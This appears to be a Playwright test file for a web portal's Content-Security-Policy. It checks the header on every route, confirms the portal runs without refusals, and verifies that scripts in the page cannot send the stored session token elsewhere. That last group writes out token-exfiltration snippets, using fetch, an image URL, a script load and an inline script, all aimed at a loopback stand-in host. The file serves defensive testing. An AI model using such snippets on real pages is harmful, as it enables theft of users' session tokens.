// The Content-Security-Policy that the site's server sends with every shell, in Chromium: the
// whole portal works under it without one refusal, and a script in the page that tries to send
// the stored token to another origin is refused. (Every other browser test runs under it too.)
import { readFileSync } from 'node:fs';
import path from 'node:path';
import type { Page } from '@playwright/test';
import { DASHBOARD_SCREENS, ROUTES, UNKNOWN_ROUTE } from '../test-support/routes';
import { E2E_PORTS } from './settings';
import { expect, openScreen, storedToken, test } from './support/fixtures';
import { AssistantChat } from './support/assistantChat';
import { PaymentsScreen } from './support/paymentsScreen';

interface Violation {
  directive: string;
  blocked: string;
  page: string;
}

/** Every refusal the policy makes in this page, as the page reports them: in this load and the next. */
async function watchViolations(page: Page): Promise<Violation[]> {
  const violations: Violation[] = [];
  await page.exposeFunction('reportViolation', (violation: Violation) => violations.push(violation));
  const listen = () =>
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = (window as unknown as { reportViolation: (v: Violation) => void }).reportViolation;
      report({ directive: event.effectiveDirective, blocked: event.blockedURI, page: location.pathname });
    });
  await page.addInitScript(listen);
  await page.evaluate(listen);
  return violations;
}

// A server on loopback that would answer, but which the policy does not name: the chat stand-in,
// reached by the page only through the site's own origin.
const ELSEWHERE = `http://127.0.0.1:${E2E_PORTS.chat}`;

test('every shell carries the policy the build wrote, naming the services it may reach', async ({ page }) => {
  const written = readFileSync(path.resolve('out', 'content-security-policy.txt'), 'utf8').trim();
  for (const route of [...ROUTES, UNKNOWN_ROUTE]) {
    const response = (await page.goto(route))!;
    expect(response.headers()['content-security-policy'], route).toBe(written);
  }
  const directives = written.split('; ');
  expect(directives).toContain(
    `connect-src 'self' http://127.0.0.1:${E2E_PORTS.backend} http://127.0.0.1:${E2E_PORTS.hosted} http://127.0.0.1:${E2E_PORTS.payment}`,
  );
  expect(directives.find((d) => d.startsWith('script-src '))).toMatch(
    new RegExp(
      `^script-src 'self' http://127\\.0\\.0\\.1:${E2E_PORTS.payment}( 'sha256-[A-Za-z0-9+/]+=*')+$`,
    ),
  );
});

test('the whole portal, from the landing page through every screen and a checkout, runs without one refusal', async ({
  page,
  signInPage,
}) => {
  const violations = await watchViolations(page);
  await page.goto('/');
  await page.getByRole('button', { name: 'Toggle theme' }).click();
  await signInPage.goto();
  await signInPage.enterDemo();
  await page.waitForURL((url) => url.pathname === '/dashboard/');
  for (const screen of DASHBOARD_SCREENS.slice(1)) await openScreen(page, screen.path);

  await openScreen(page, '/dashboard/payments/');
  const payments = new PaymentsScreen(page);
  await payments.lookUp('070707070');
  await payments.fillPremium('payer@clinic.example', '50');
  await payments.checkout('Pay');
  await expect(page.getByText(/^Payment initialized: /)).toBeVisible();
  const chat = new AssistantChat(page);
  await chat.open();
  await chat.ask('How do I score a claim?');
  await expect(chat.bubbles('bot').last()).toContainText(/claim/i);

  expect(violations).toEqual([]);
});

test.describe('a script in the page that sends the stored token elsewhere', () => {
  const attempts: Array<{ name: string; directive: string; send: string }> = [
    {
      name: 'with fetch',
      directive: 'connect-src',
      send: `fetch('${ELSEWHERE}/api/chat', { method: 'POST', body: token }).then(() => 'sent', () => 'refused')`,
    },
    {
      name: 'in an image address',
      directive: 'img-src',
      send: `new Promise((done) => { const i = new Image(); i.onload = () => done('sent'); i.onerror = () => done('refused'); i.src = '${ELSEWHERE}/t?' + token; })`,
    },
    {
      name: 'by loading a script from there',
      directive: 'script-src-elem',
      send: `new Promise((done) => { const s = document.createElement('script'); s.onload = () => done('sent'); s.onerror = () => done('refused'); s.src = '${ELSEWHERE}/x.js?' + token; document.head.append(s); })`,
    },
    {
      name: 'from a script of its own written into the page',
      directive: 'script-src-elem',
      send: `new Promise((done) => { window.__ran = false; const s = document.createElement('script'); s.textContent = 'window.__ran = true'; document.head.append(s); setTimeout(() => done(window.__ran ? 'sent' : 'refused'), 200); })`,
    },
  ];

  for (const { name, directive, send } of attempts) {
    test(`is refused ${name}`, async ({ demoPage: page }) => {
      const violations = await watchViolations(page);
      expect(await storedToken(page)).not.toBeNull();
      const outcome = await page.evaluate(
        `(() => { const token = localStorage.getItem('corvane_token'); return ${send}; })()`,
      );
      expect(outcome).toBe('refused');
      await expect.poll(() => violations.map((v) => v.directive)).toContain(directive);
      const blocked = violations.find((v) => v.directive === directive)!.blocked;
      expect(blocked === 'inline' || blocked.startsWith(ELSEWHERE)).toBe(true);
    });
  }
});
